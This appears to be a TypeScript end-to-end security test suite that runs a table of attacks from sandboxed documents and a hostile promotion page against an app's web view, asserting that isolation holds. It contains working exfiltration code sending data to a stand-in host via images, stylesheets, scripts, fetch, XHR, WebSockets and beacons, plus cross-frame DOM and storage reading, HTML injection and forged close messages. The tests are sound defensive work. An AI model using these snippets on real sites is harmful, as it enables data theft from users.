import assert from 'node:assert/strict';
import { cpSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { CATALOGUE_PAGES } from '../../src/config/catalogue.ts';
import { BANNER_SAMPLE } from '../../src/promotions/promotionStubServer.ts';
import type { RunningServer } from '../../server/server.ts';
import { STAND_IN, type OutsideStandIn } from '../outsideStandIn.ts';
import { DIST_DIR, waitFor } from '../support.ts';
import { openApp, routeNames, tap, topRouteName, transitionsDone, waitForDashboard } from './app.ts';
import type { AnyEngine, EngineSession } from './engine.ts';

// The web view's attack table, written once for every engine: each row is an attack tried from inside
// a catalogue document or from a hostile page of another site shown in the promotion dialog, and
// asserts what must hold. An outside stand-in counts what reaches it. The Chromium journeys and the
// cross-engine journeys run the same rows.

const pageTitled = (title: string) => CATALOGUE_PAGES.find((p) => p.title === title)!;
export const CYCLOID = pageTitled('Cycloid');
const CARDIOID = pageTitled('Cardioid');
export const FOLDER = `/downloaded_assets${CYCLOID.route}/`;
const OTHER_DOCUMENT = `../${CARDIOID.route.slice(1)}/index.html`;
export const WIKIPEDIA = 'https://en.wikipedia.org/wiki/Cycloid';
const ERROR_PAGE = '/assets/plume_sys_veltaro_error_page.html';
const DIALOG_ERROR_PAGE = '/assets/error_page.html';

/** What the app and a document hold that nothing outside may ever get. */
const APP_SECRET = 'app-secret-5c1e';
const DOCUMENT_SECRET = 'document-secret-9b2d';

/** The frames a trial acts in, marked in the app's window. */
export const DOCUMENT_FRAME = 'iframe[data-e2e-document]';
export const PROMOTION_FRAME = 'iframe[data-e2e-promotion]';
/** The top route that shows a document: the dialog, when open, is a route of its own above it. */
const TOP_ROUTE = "[...document.querySelectorAll('.route')].filter((r) => !r.querySelector('dialog')).at(-1)";
const DIALOG = "document.querySelector('dialog[aria-label=\"Promotion\"]')";
const dialogOpen = (s: EngineSession) => s.run<boolean>(`return !!${DIALOG}?.open;`);

/**
 * Documents of an attacker among the catalogue's own, in Cycloid's folder: the host composes them as it
 * does any document, so what their markup asks for is tried too, not only what a script adds later.
 */
const HOSTILE_DOCUMENTS: Record<string, string> = {
  'pictures.html': `<!doctype html><title>Pictures</title><h1>Pictures</h1>
<img id="page" src="${OTHER_DOCUMENT}" alt="another document"><img id="picture" src="file_1687622095298.jpg" alt="a picture">`,
};

/** A copy of the built app with the hostile documents added, for the app's server to serve; removed by the returned function. */
export function distWithHostileDocuments(): { dir: string; remove: () => void } {
  const dir = mkdtempSync(join(tmpdir(), 'orvanta-boundary-'));
  cpSync(DIST_DIR, dir, { recursive: true });
  for (const [name, html] of Object.entries(HOSTILE_DOCUMENTS)) writeFileSync(join(dir, FOLDER, name), html);
  return { dir, remove: () => rmSync(dir, { recursive: true, force: true }) };
}

export interface Trial {
  readonly s: EngineSession;
  readonly server: RunningServer;
  readonly standIn: OutsideStandIn;
  /** Runs a function body in the catalogue document (beneath the dialog when one is open). */
  inDocument<T = unknown>(script: string): Promise<T>;
  /** Runs a function body in the dialog's outside page. */
  inPromotion<T = unknown>(script: string): Promise<T>;
  /** Reports a measured figure with the row's result. */
  measured(figure: string): void;
}

export type Scene = 'document' | 'dialog';

export interface Attack {
  readonly name: string;
  /** A catalogue document shown (Cycloid), or the promotion dialog open over it with the hostile page. */
  readonly scene: Scene;
  readonly act: (t: Trial) => Promise<unknown>;
  /** What the attack's script answered. */
  readonly answers?: unknown;
  /** The document then shows a document whose URL ends so. */
  readonly shows?: string;
  /** The dialog then shows a page whose URL ends so. */
  readonly dialogShows?: string;
  /** The route then on top, when the attack legitimately opens another page. */
  readonly opens?: string;
  /** The attack ends with the page (or the dialog) closed by the back key. */
  readonly leaves?: boolean;
  /** Windows the link policy opens outside the app ("some": at least one). */
  readonly outside?: number | 'some';
  /** The row closes the dialog itself. */
  readonly closesDialog?: boolean;
  /**
   * What may reach the stand-in; by default nothing does from a document, and only the dialog's own
   * page (its load, and where a row says, its own requests) from the dialog.
   */
  readonly reaches?: (standIn: OutsideStandIn, t: Trial) => void;
  /** A browser gap with no enforced fix: the row measures and asserts only that nothing worse happens. */
  readonly knownLimit?: string;
  /** A permission the app is given first, where the engine's driver can give one. */
  readonly appHolds?: 'notifications';
  /** Engines without what the attack uses: it is skipped there. */
  readonly engineLacks?: Partial<Record<AnyEngine, string>>;
  /** Engines where the row cannot hold, with the reason measured: it runs as a to-do there. */
  readonly todo?: Partial<Record<AnyEngine, string>>;
  /** A console line of Chromium's that says the attempt was refused. */
  readonly refusal?: RegExp;
  readonly check?: (t: Trial, answer: unknown) => Promise<void>;
}

// ---- scripts the attacks run, as text so that the test compiler adds nothing to them ----

const js = (value: unknown) => JSON.stringify(value);
const tryAll = (attempts: readonly string[]) =>
  attempts.map((attempt) => `await (async () => { try { ${attempt}; return 'done'; } catch (e) { return 'blocked'; } })()`).join(', ');
const addToBody = (html: string) => `document.body.insertAdjacentHTML('afterbegin', ${js(html)});`;

/** Every window a frame can name, besides its own. */
const OTHER_WINDOWS = `const others = []; const walk = (w, depth) => { if (depth > 3) return; let n = 0; try { n = w.frames.length; } catch (e) {} for (let i = 0; i < n; i++) { let f; try { f = w.frames[i]; } catch (e) { continue; } if (f !== window && !others.includes(f)) others.push(f); walk(f, depth + 1); } }; walk(top, 0); if (parent !== window && !others.includes(parent)) others.push(parent);`;

/** What a frame can take from every other window it names: DOM, storage, and whether it can script it. */
const READ_OTHERS = `${OTHER_WINDOWS}
  const got = [];
  for (const w of others) {
    try { got.push('dom:' + w.document.documentElement.outerHTML.slice(0, 2000)); } catch (e) {}
    try { got.push('storage:' + JSON.stringify({ ...w.localStorage })); } catch (e) {}
    try { w.eval('1'); got.push('scripted'); } catch (e) {}
    try { w.document.body.insertAdjacentHTML('beforeend', '<p id="e2e-injected">injected</p>'); got.push('injected'); } catch (e) {}
  }`;

/** Listens on a broadcast channel until its own probes have come through: whatever else was heard by then. */
const HEAR_CHANNEL = `await new Promise((done) => {
    const heard = []; let probes = 0;
    const listener = new BroadcastChannel('e2e'); const prober = new BroadcastChannel('e2e');
    listener.onmessage = (e) => { if (e.data === 'probe') { if (++probes === 5) { clearInterval(tick); done(heard); } } else heard.push(String(e.data)); };
    const tick = setInterval(() => prober.postMessage('probe'), 60);
  })`;

/** Sends `data` (an expression) to the stand-in every way a page can, each to its own path, and waits until each attempt has ended. */
const sendHome = (origin: string, data: string) => `
  const data = encodeURIComponent(String(${data}).slice(0, 1500));
  const ended = (el) => new Promise((done) => { el.onload = el.onerror = () => done(); setTimeout(done, 3000); });
  const img = new Image(); img.src = ${js(origin)} + '/exfil-img?d=' + data;
  const style = document.createElement('link'); style.rel = 'stylesheet'; style.href = ${js(origin)} + '/exfil-css?d=' + data; document.head.append(style);
  const script = document.createElement('script'); script.src = ${js(origin)} + '/exfil-script?d=' + data; document.head.append(script);
  const results = await Promise.all([
    ended(img), ended(style), ended(script),
    fetch(${js(origin)} + '/exfil-fetch?d=' + data, { mode: 'no-cors' }).then(() => 'sent', () => 'blocked'),
    new Promise((done) => { try { const x = new XMLHttpRequest(); x.open('GET', ${js(origin)} + '/exfil-xhr?d=' + data); x.onload = () => done('sent'); x.onerror = () => done('blocked'); x.send(); } catch (e) { done('blocked'); } }),
    new Promise((done) => { try { const ws = new WebSocket(${js(origin.replace('http', 'ws'))} + '/exfil-ws?d=' + data); ws.onopen = () => done('sent'); ws.onerror = () => done('blocked'); } catch (e) { done('blocked'); } }),
  ]);
  try { navigator.sendBeacon(${js(origin)} + '/exfil-beacon?d=' + data, data); } catch (e) {}
  return results.filter((r) => r === 'sent').length;`;

/** The back key's answer time in ms: from the key until the page (or the dialog) has gone. */
export async function backAnswers(t: Trial, scene: Scene): Promise<number> {
  const started = Date.now();
  await t.s.back();
  if (scene === 'dialog') await waitFor(async () => !(await dialogOpen(t.s)), 'the dialog closed by back', 15_000);
  else await waitForDashboard(t.s, 'back on the dashboard', 15_000);
  return Date.now() - started;
}

/**
 * The back key answers within 200 ms of the reference while the attacker keeps its frame busy: the
 * reference is the back key in the same scene without the attack, then the scene is opened again.
 */
export function backWhileBusy(name: string, scene: Scene, busy: string): Attack {
  return {
    name: `${name}, then the back key answers within 200 ms of the reference`,
    scene,
    leaves: true,
    act: async (t) => {
      const reference = await backAnswers(t, scene);
      await openScene(t, scene);
      // The app hears the attacker's message just before it starts, so the back key comes while it runs.
      await t.s.run("window.e2eBusy = false; window.addEventListener('message', (e) => { if (e.data === 'e2e-busy') window.e2eBusy = true; });");
      const run = scene === 'dialog' ? t.inPromotion.bind(t) : t.inDocument.bind(t);
      await run(`setTimeout(() => { parent.postMessage('e2e-busy', '*'); ${busy} }, 0); return 'scheduled';`);
      await waitFor(() => t.s.run<boolean>('return window.e2eBusy;'), 'the attacker busy');
      const attacked = await backAnswers(t, scene);
      t.measured(`back ${attacked} ms under attack, ${reference} ms reference`);
      assert.ok(attacked - reference < 200, `the back key answered in ${attacked} ms under attack, ${reference} ms without`);
    },
  };
}

/** The same attack tried from the catalogue document and from the dialog's outside page. */
function fromBoth(name: string, row: Omit<Attack, 'name' | 'scene' | 'act'> & { readonly script: string }): Attack[] {
  const { script, ...rest } = row;
  return [
    { ...rest, name: `${name} (from a document)`, scene: 'document', act: (t) => t.inDocument(script) },
    { ...rest, name: `${name} (from the dialog’s outside page)`, scene: 'dialog', act: (t) => t.inPromotion(script) },
  ];
}

/** Requests of the stand-in beyond what a window opened outside asks for (its page and icon). */
const beyondOutsideWindows = (standIn: OutsideStandIn) => standIn.requests.filter((r) => r.dest !== 'document' && r.path !== '/favicon.ico');

/** Requests of the stand-in other than the dialog page's own load. */
const beyondPage = (standIn: OutsideStandIn) => standIn.requests.filter((r) => r.path !== STAND_IN.page);

export const ATTACKS: readonly Attack[] = [
  // ---- the app and other worlds are out of reach ----
  ...fromBoth('the app’s window is out of reach', {
    script: `return [${tryAll(['void parent.document.title', "parent.eval('1')", 'void top.localStorage.length', 'void top.document.cookie'])}];`,
    answers: ['blocked', 'blocked', 'blocked', 'blocked'],
  }),
  ...fromBoth('no other frame is read or scripted: the document beneath, the dialog’s page, the app', {
    script: `${READ_OTHERS} return got;`,
    answers: [],
  }),
  {
    name: 'the dialog’s page takes nothing of the app or the document beneath (DOM, storage, broadcast) and sends home only that',
    scene: 'dialog',
    act: (t) =>
      t.inPromotion(`${READ_OTHERS}
        try { got.push('own-storage:' + JSON.stringify({ ...localStorage })); } catch (e) {}
        got.push('heard:' + (${HEAR_CHANNEL}).join(','));
        ${sendHome(t.standIn.url, 'got.join("|")')}`),
    reaches: (standIn) => assert.ok(beyondPage(standIn).some((r) => r.path.startsWith('/exfil')), 'the page’s own requests reach its own site (the sign that sending works)'),
  },
  {
    name: 'a document sends nothing to another site, not even its own data',
    scene: 'document',
    act: (t) => t.inDocument(sendHome(t.standIn.url, 'localStorage.getItem("e2e-document-secret") + document.title')),
    answers: 0,
  },
  {
    name: 'a document reads no other file or origin and clears nothing',
    scene: 'document',
    act: (t) =>
      t.inDocument(`return [${tryAll([
        "await fetch('/__dev/log')",
        `await fetch('${OTHER_DOCUMENT}')`,
        "await fetch('/__dev/log', { method: 'DELETE' })",
        "await new Promise((ok, no) => { const x = new XMLHttpRequest(); x.open('GET', 'index.html'); x.onload = ok; x.onerror = no; x.send(); })",
      ])}];`),
    answers: ['blocked', 'blocked', 'blocked', 'blocked'],
    check: async (t) => assert.ok(t.server.log().length > 0, 'the developer log was not cleared'),
  },
  {
    name: 'the dialog’s page clears nothing of the app’s server',
    scene: 'dialog',
    act: (t) =>
      t.inPromotion(`return [${tryAll([`await fetch(${js(t.server.url)} + '/__dev/log', { method: 'DELETE' })`, `await fetch(${js(t.server.url)} + '/__dev/log')`])}];`),
    answers: ['blocked', 'blocked'],
    check: async (t) => assert.ok(t.server.log().length > 0, 'the developer log was not cleared'),
  },
  ...fromBoth('DOM storage works and is the page’s own', {
    script: "localStorage.setItem('e2e-own', '1'); return [localStorage.getItem('e2e-own'), localStorage.getItem('e2e-app-secret')];",
    answers: ['1', null],
  }),
  {
    name: 'the app’s storage holds nothing a document or the dialog’s page wrote',
    scene: 'dialog',
    act: async (t) => {
      await t.inDocument("localStorage.setItem('e2e-from-document', '1');");
      await t.inPromotion("localStorage.setItem('e2e-from-dialog', '1');");
      return t.s.run("return ['e2e-from-document', 'e2e-from-dialog'].map((k) => localStorage.getItem(k));");
    },
    answers: [null, null],
  },
  {
    name: 'a document does not read the dialog page’s storage, nor the dialog page the document’s',
    scene: 'dialog',
    act: async (t) => [await t.inPromotion("return localStorage.getItem('e2e-document-secret');"), await t.inDocument(`return localStorage.getItem('e2e-promotion-own');`)],
    answers: [null, null],
  },
  {
    name: 'a document reads nothing of a covered sibling page’s document: DOM, localStorage secret, broadcasts',
    scene: 'document',
    act: async (t) => {
      await t.s.clickInFrame(DOCUMENT_FRAME, `a[href="veltaroV3:/${CARDIOID.route}"]`);
      await waitFor(async () => (await topRouteName(t.s)) === CARDIOID.route, 'Cardioid over Cycloid');
      await documentShows(t, `${CARDIOID.route}/index.html`);
      return t.inDocument(`${READ_OTHERS}
        const secret = localStorage.getItem('e2e-document-secret');
        const heard = ${HEAR_CHANNEL};
        return { reached: got.length, secret, heard: heard.length };`);
    },
    opens: CARDIOID.route,
    answers: { reached: 0, secret: null, heard: 0 },
  },

  // ---- navigations: none escapes the link policy ----
  ...fromBoth('top.location to a web address leaves the app in place', {
    script: `try { top.location = ${js(WIKIPEDIA)}; return 'moved'; } catch (e) { return 'blocked'; }`,
    refusal: /navigat/i,
  }),
  {
    name: 'top.location to a sibling document leaves the app in place',
    scene: 'document',
    act: (t) => t.inDocument("try { top.location = 'construction.html'; } catch (e) {}"),
    refusal: /navigat/i,
  },
  ...fromBoth('parent.open is refused', {
    script: `return [${tryAll([`parent.open(${js(WIKIPEDIA)})`])}];`,
    answers: ['blocked'],
  }),
  {
    name: 'window.open of a web address opens it outside',
    scene: 'document',
    act: (t) => t.inDocument(`window.open(${js(WIKIPEDIA)}, '_blank');`),
    outside: 1,
    todo: { webkit: 'MiniBrowser refuses a window that a script opens without a tap, the app’s outside window too (a tapped link opens it)' },
  },
  {
    name: 'window.open of a sibling document loads it in place',
    scene: 'document',
    act: (t) => t.inDocument("return window.open('construction.html') === null;"),
    answers: true,
    shows: `${FOLDER}construction.html`,
  },
  {
    name: 'window.open of a child frame is refused',
    scene: 'document',
    act: (t) => t.inDocument(`const child = document.createElement('iframe'); document.body.append(child); try { return child.contentWindow.open(${js(WIKIPEDIA)}) === null; } catch (e) { return true; }`),
    answers: true,
  },
  ...(['_top', '_blank', ''] as const).map(
    (target): Attack => ({
      name: `form.submit() aimed at "${target}" goes to the link policy`,
      scene: 'document',
      act: (t) => t.inDocument(`${addToBody(`<form id="probe" action="construction.html" target="${target}"><input name="q" value="1"></form>`)} document.getElementById('probe').submit();`),
      shows: `${FOLDER}construction.html?q=1`,
    }),
  ),
  {
    name: 'a tapped submit button goes to the link policy',
    scene: 'document',
    act: async (t) => {
      await t.inDocument(addToBody('<form action="construction.html"><input name="q" value="2"><button id="send">Send</button></form>'));
      await t.s.clickInFrame(DOCUMENT_FRAME, '#send');
    },
    shows: `${FOLDER}construction.html?q=2`,
  },
  ...[
    { name: 'a link aimed at a new window loads in place', html: '<a id="probe" href="construction.html" target="_blank">probe</a>', click: '#probe' },
    { name: 'an SVG link aimed at a new window loads in place', html: '<svg width="100" height="40"><a id="probe" href="construction.html" target="_blank"><rect width="100" height="40"/></a></svg>', click: '#probe rect' },
  ].map(
    ({ name, html, click }): Attack => ({
      name,
      scene: 'document',
      act: async (t) => {
        await t.inDocument(addToBody(html));
        await t.s.clickInFrame(DOCUMENT_FRAME, click);
      },
      shows: `${FOLDER}construction.html`,
    }),
  ),
  {
    name: 'a link aimed at the app’s own window goes to the link policy',
    scene: 'document',
    act: async (t) => {
      await t.inDocument(addToBody(`<a id="probe" href="veltaroV3:/${CARDIOID.route}" target="_top">probe</a>`));
      await t.s.clickInFrame(DOCUMENT_FRAME, '#probe');
    },
    opens: CARDIOID.route,
  },
  {
    name: 'a relative link out of the document folders names a missing local file',
    scene: 'document',
    act: async (t) => {
      await t.inDocument(addToBody('<a id="climb" href="../../index.html">app</a>'));
      await t.s.clickInFrame(DOCUMENT_FRAME, '#climb');
    },
    shows: ERROR_PAGE,
  },
  {
    name: 'history.go walks the web view’s own history at most',
    scene: 'document',
    act: async (t) => {
      await t.s.clickInFrame(DOCUMENT_FRAME, 'a[href="construction.html"]');
      await documentShows(t, `${FOLDER}construction.html`);
      await t.inDocument('history.go(-2);');
      await t.inDocument('history.back();');
    },
    shows: `${FOLDER}index.html`,
  },
  {
    name: 'a script’s location change is decided',
    scene: 'document',
    act: (t) => t.inDocument("location.href = 'construction.html';"),
    shows: `${FOLDER}construction.html`,
    todo: { webkit: 'no Navigation API: the document leaves, the host takes it away and shows it again (stopped, not decided)' },
  },
  {
    name: 'a script’s location change to an in-app page is decided',
    scene: 'document',
    act: (t) => t.inDocument(`location.href = ${js(`veltaroV3:/${CARDIOID.route}`)};`),
    opens: CARDIOID.route,
    todo: {
      firefox: 'the Navigation API fires nothing for a scheme it does not know: the document leaves, the host takes it away and shows it again (stopped, not decided)',
      webkit: 'no Navigation API: the document leaves, the host takes it away and shows it again (stopped, not decided)',
    },
  },
  {
    name: 'navigation.navigate with the navigation script’s old marker is decided like any other',
    scene: 'document',
    act: (t) =>
      t.inDocument(`if (!window.navigation) return 'no Navigation API'; const n = navigation.navigate(${js(WIKIPEDIA)}, { info: 'orvanta:own-navigation' }); void n.committed.catch(() => {}); void n.finished.catch(() => {});`),
    outside: 1,
    engineLacks: { webkit: 'no Navigation API, so nothing to try' },
  },
  {
    name: 'navigations with every string of the navigation script as their info: none escapes to another site',
    scene: 'document',
    act: async (t) => {
      const tried = await t.inDocument<number>(`if (!window.navigation) return 0;
        const shim = [...document.scripts].map((s) => s.textContent).join('\\n');
        const strings = [...new Set(shim.match(/'[^'\\n]{3,60}'|"[^"\\n]{3,60}"/g) ?? [])].map((q) => q.slice(1, -1)).slice(0, 40);
        for (const info of strings) { try { const n = navigation.navigate(${js(`${t.standIn.url}/marker`)}, { info, history: 'push' }); void n.committed.catch(() => {}); void n.finished.catch(() => {}); } catch (e) {} }
        return strings.length;`);
      t.measured(`${tried} strings tried as info`);
      // Each is decided: the link policy opens the last one outside.
      await waitFor(async () => (await t.s.otherWindows()).length > 0 || t.standIn.requests.length > 0, 'the navigations decided');
    },
    outside: 'some',
    reaches: (standIn) => assert.deepEqual(beyondOutsideWindows(standIn), [], 'only the window the link policy opens outside reaches the site'),
    engineLacks: { webkit: 'no Navigation API, so nothing to try' },
  },
  {
    name: 'same-document pushes, then the back key: no history growth, back closes the page',
    scene: 'document',
    leaves: true,
    act: async (t) => {
      const before = await t.s.run<number>('return history.length;');
      await t.inDocument(`for (const id of ['a', 'b', 'c']) { try { history.pushState(null, '', '#' + id); } catch (e) {} }
        if (window.navigation) for (const id of ['d', 'e', 'f']) { try { const n = navigation.navigate('#' + id, { info: 'orvanta:own-navigation' }); void n.committed.catch(() => {}); void n.finished.catch(() => {}); } catch (e) {} }`);
      assert.equal(await t.s.run<number>('return history.length;'), before, 'the app’s history did not grow');
      await backAnswers(t, 'document');
    },
  },
  {
    name: 'an outside load that never finishes is taken away: the document stays, no outside page under the app bar',
    scene: 'document',
    act: async (t) => {
      await t.inDocument(`window.e2eBefore = true; location.href = ${js(`${t.standIn.url}${STAND_IN.never}`)};`);
      await waitFor(async () => (await t.s.otherWindows()).length > 0 || t.standIn.requests.length > 0, 'the navigation decided or started');
      await documentShows(t, `${FOLDER}index.html`);
      return t.inDocument("return document.querySelector('h1')?.textContent;");
    },
    answers: CYCLOID.title,
    outside: 1,
    reaches: (standIn) => assert.deepEqual(beyondOutsideWindows(standIn), [], 'only a window opened outside asks the site'),
    check: async (t) => {
      const urls = await t.s.run<string[]>("return [...document.querySelectorAll('iframe')].map((f) => f.dataset.url ?? f.src);");
      assert.deepEqual(urls.filter((u) => u.startsWith(t.standIn.url)), [], 'no frame of the app shows the outside page');
    },
    todo: { webkit: 'no Navigation API: the frame starts the request before the host takes the document away (the request reaches the site)' },
  },
  {
    name: 'an in-page link scrolls within the document and adds no step',
    scene: 'document',
    leaves: true,
    act: async (t) => {
      await t.inDocument(addToBody('<a id="jump" href="#far">down</a><div style="height:3000px"></div><p id="far">far</p>'));
      await t.s.clickInFrame(DOCUMENT_FRAME, '#jump');
      await waitFor(() => t.inDocument<boolean>('return scrollY > 1000;'), 'the document to scroll to #far');
      await backAnswers(t, 'document');
    },
  },

  // ---- what the host composes ----
  {
    name: 'a picture pointing at another document is not inlined; a picture is',
    scene: 'document',
    act: async (t) => {
      await t.inDocument(addToBody('<a id="to-pictures" href="pictures.html">pictures</a>'));
      await t.s.clickInFrame(DOCUMENT_FRAME, '#to-pictures');
      await documentShows(t, `${FOLDER}pictures.html`);
      return t.inDocument("return ['page', 'picture'].map((id) => document.getElementById(id).getAttribute('src').slice(0, 15));");
    },
    shows: `${FOLDER}pictures.html`,
    answers: [OTHER_DOCUMENT.slice(0, 15), 'data:image/jpeg'],
  },

  // ---- the dialog's page ----
  {
    name: 'the dialog’s links, also to new windows, load inside it; nothing opens outside',
    scene: 'dialog',
    act: async (t) => {
      await t.inPromotion(addToBody('<a id="blank" href="second.html" target="_blank">second</a>'));
      await t.s.clickInFrame(PROMOTION_FRAME, '#blank');
    },
    dialogShows: '/second.html',
    reaches: (standIn) => assert.deepEqual(beyondPage(standIn).map((r) => r.path), ['/second.html']),
  },
  {
    name: 'a redirect of the dialog’s page into the app’s origin does not become the app',
    scene: 'dialog',
    act: async (t) => {
      await t.inPromotion(addToBody(`<a id="go" href="${t.standIn.url}${STAND_IN.redirect}?to=${encodeURIComponent(`${t.server.url}/index.html`)}">go</a>`));
      await t.s.clickInFrame(PROMOTION_FRAME, '#go');
      await waitFor(() => t.standIn.requests.some((r) => r.path.startsWith(STAND_IN.redirect)), 'the redirect asked for');
      const shown = await waitFor(async () => {
        const url = await markShown(t.s, 'data-e2e-promotion', DIALOG);
        return url !== undefined && !url.endsWith(STAND_IN.page) && url;
      }, 'the dialog to show where the link led', 15_000);
      t.measured(`the dialog shows ${shown.replace(t.standIn.url, '<stand-in>').replace(t.server.url, '<app>')}`);
      // A browser's error page cannot be scripted: that is not the app either.
      return t.inPromotion("return document.querySelector('.route') !== null;").catch(() => false);
    },
    dialogShows: '',
    answers: false,
    reaches: (standIn) => assert.ok(beyondPage(standIn).every((r) => r.path.startsWith(STAND_IN.redirect))),
  },
  {
    name: 'a document cannot close the dialog over it, nor can the dialog’s page be scripted to',
    scene: 'dialog',
    act: async (t) => {
      await t.s.run("window.e2eHeard = 0; window.addEventListener('message', (e) => { if (e.data === 'e2e-probe') window.e2eHeard++; });");
      await t.inDocument(`${OTHER_WINDOWS}
        const close = { type: 'orvanta:callHandler', handlerName: 'closeWebView', args: [] };
        for (const w of [top, parent, ...others]) { try { w.postMessage(close, '*'); } catch (e) {} }
        parent.postMessage('e2e-probe', '*');`);
      // The app has handled the document's messages once it hears the probe sent after them.
      await waitFor(() => t.s.run<boolean>('return window.e2eHeard > 0;'), 'the probe after the attempts');
      return dialogOpen(t.s);
    },
    answers: true,
  },
  {
    name: 'the dialog’s page keeps no timer running once the dialog is closed',
    scene: 'dialog',
    act: async (t) => {
      const ticks = (run: string) => t.standIn.requests.filter((r) => r.path.startsWith(`/tick?run=${run}`)).length;
      const tick = (run: string) => `setInterval(() => { new Image().src = ${js(t.standIn.url)} + '/tick?run=${run}&at=' + Date.now(); }, 50);`;
      await t.inPromotion(tick('first'));
      await waitFor(() => ticks('first') >= 3, 'the first page ticking');
      // Posted after the script has answered: the page goes away with the dialog.
      await t.inPromotion("setTimeout(() => parent.postMessage({ type: 'orvanta:callHandler', handlerName: 'closeWebView', args: [] }, '*'), 50);");
      await waitFor(async () => !(await dialogOpen(t.s)), 'the dialog closed');
      const atClose = ticks('first');
      // A second page ticking is the sign that the first one's ticks would have come by now.
      await openDialog(t);
      await t.inPromotion(tick('second'));
      await waitFor(() => ticks('second') >= 5, 'the second page ticking');
      t.measured(`${ticks('first') - atClose} ticks of the closed page after its close`);
      assert.ok(ticks('first') - atClose <= 1, `the closed page ticked ${ticks('first') - atClose} times after its close`);
    },
    closesDialog: true,
    reaches: (standIn) => assert.ok(beyondPage(standIn).every((r) => r.path.startsWith('/tick'))),
  },
  {
    name: 'a failed navigation inside the dialog shows the dialog’s error page',
    scene: 'dialog',
    act: async (t) => {
      await t.inPromotion(addToBody(`<a id="go" href="${t.standIn.url}${STAND_IN.missing}">go</a>`));
      await t.s.clickInFrame(PROMOTION_FRAME, '#go');
    },
    dialogShows: DIALOG_ERROR_PAGE,
    reaches: (standIn) => assert.deepEqual(beyondPage(standIn).map((r) => r.path), [STAND_IN.missing]),
  },

  // ---- nothing a page does stops the app ----
  ...(['document', 'dialog'] as const).flatMap((scene) => [
    {
      name: `a tap asking for full screen is refused (from ${scene === 'document' ? 'a document' : 'the dialog’s outside page'})`,
      scene,
      act: async (t: Trial) => {
        const run = scene === 'dialog' ? t.inPromotion.bind(t) : t.inDocument.bind(t);
        await run(addToBody(`<button id="full" onclick="document.body.requestFullscreen().then(() => { window.full = 'granted'; }, () => { window.full = 'refused'; })">full</button>`));
        await t.s.clickInFrame(scene === 'dialog' ? PROMOTION_FRAME : DOCUMENT_FRAME, '#full');
        return waitFor(() => run<string | undefined>('return window.full;'), 'the answer to the request');
      },
      answers: 'refused',
    },
    backWhileBusy(`a 3 s busy loop (from ${scene === 'document' ? 'a document' : 'the dialog’s outside page'})`, scene, 'const t = Date.now(); while (Date.now() - t < 3000);'),
    {
      ...backWhileBusy(
        `20,000 new nodes a task (from ${scene === 'document' ? 'a document' : 'the dialog’s outside page'})`,
        scene,
        "const flood = () => { for (let i = 0; i < 20000; i++) document.body.append(document.createElement('i')); setTimeout(flood, 0); }; flood();",
      ),
      // The busy loop's row holds there, so scripts run apart from the app; a flood still slows it, by how much
      // varies from run to run (with the other engine's run beside it, more).
      todo: {
        firefox: 'measured: back 168 to 466 ms against 46 to 59 ms while a document or the dialog’s page floods',
        webkit: 'measured: back 192 to 359 ms against 62 to 76 ms while a document or the dialog’s page floods',
      },
    },
  ]),

  // ---- known limits: measured, and nothing worse ----
  {
    name: 'WebRTC to a STUN server of another site',
    scene: 'document',
    knownLimit: 'the browser sends STUN packets; no content security policy stops WebRTC',
    act: async (t) => {
      const result = await t.inDocument<string>(`
        if (!window.RTCPeerConnection) return 'no WebRTC';
        const pc = new RTCPeerConnection({ iceServers: [{ urls: ${js(t.standIn.stunUrl)} }] });
        pc.createDataChannel(localStorage.getItem('e2e-app-secret') ?? 'nothing');
        await pc.setLocalDescription(await pc.createOffer());
        await new Promise((done) => { pc.onicegatheringstatechange = () => pc.iceGatheringState === 'complete' && done(); setTimeout(done, 5000); });
        pc.close();
        return 'gathered';`);
      t.measured(`${result}: ${t.standIn.packets.length} UDP packets reached the stand-in`);
    },
    reaches: () => undefined,
  },
  {
    name: 'a refused frame of another site',
    scene: 'document',
    knownLimit: 'the browser may open a connection for a frame its policy then refuses; no request is sent on it',
    act: async (t) => {
      await t.inDocument(`await new Promise((done) => { document.addEventListener('securitypolicyviolation', done, { once: true }); ${addToBody(`<iframe src="${t.standIn.url}/framed"></iframe>`)} setTimeout(done, 3000); });`);
      t.measured(`${t.standIn.connections} TCP connections, ${t.standIn.requests.length} HTTP requests`);
    },
    reaches: (standIn) => assert.deepEqual(standIn.requests, [], 'no request'),
    refusal: /frame-src/,
  },
  {
    name: 'a permission the app holds (notifications)',
    scene: 'document',
    knownLimit: 'a permission granted to the app may be usable by its documents',
    appHolds: 'notifications',
    act: async (t) => {
      const app = await t.s.run<string>("return typeof Notification === 'undefined' ? 'none' : Notification.permission;");
      const seen = await t.inDocument<string>(`if (typeof Notification === 'undefined') return 'none';
        const permission = Notification.permission;
        if (permission !== 'granted') return permission;
        return new Promise((done) => { const n = new Notification('From a document'); n.onshow = () => { n.close(); done('granted, shown'); }; n.onerror = () => done('granted, not shown'); setTimeout(() => done('granted, no answer'), 3000); });`);
      t.measured(`the app holds "${app}", the document sees "${seen}"`);
    },
  },
];

// ---- scenes ----

async function markShown(s: EngineSession, attribute: string, scope: string): Promise<string | undefined> {
  // WebDriver hands an undefined result back as null.
  const url = await s.run<string | null | undefined>(`
    document.querySelectorAll('[${attribute}]').forEach((e) => e.removeAttribute('${attribute}'));
    const frame = ${scope}?.querySelector('[data-testid="web-view"] iframe[data-url][data-loaded]:not([data-loading])');
    if (!frame) return undefined;
    frame.setAttribute('${attribute}', '');
    return frame.dataset.url;`);
  return url ?? undefined;
}

/** A document's URL ends with what is asked for (a `data:` URL starts with it). */
const isShown = (url: string | undefined, wanted: string) => (wanted.startsWith('data:') ? url?.startsWith(wanted) : url?.endsWith(wanted));

export async function documentShows(t: Pick<Trial, 's'>, wanted: string): Promise<void> {
  await waitFor(async () => isShown(await markShown(t.s, 'data-e2e-document', TOP_ROUTE), wanted), `the document ${wanted}`, 15_000);
  await transitionsDone(t.s);
}

async function promotionShows(t: Pick<Trial, 's'>, suffix: string): Promise<void> {
  await waitFor(async () => (await markShown(t.s, 'data-e2e-promotion', DIALOG))?.endsWith(suffix), `the dialog’s page ending in ${suffix}`, 15_000);
}

async function openDialog(t: Pick<Trial, 's' | 'standIn'>): Promise<void> {
  await waitFor(() => t.s.run<boolean>("return [...document.querySelectorAll('[data-testid=\"promotion-banner\"]')].some((e) => e.getClientRects().length > 0);"), 'the promotion banner');
  await tap(t.s, BANNER_SAMPLE.buttonText);
  await promotionShows(t, STAND_IN.page);
}

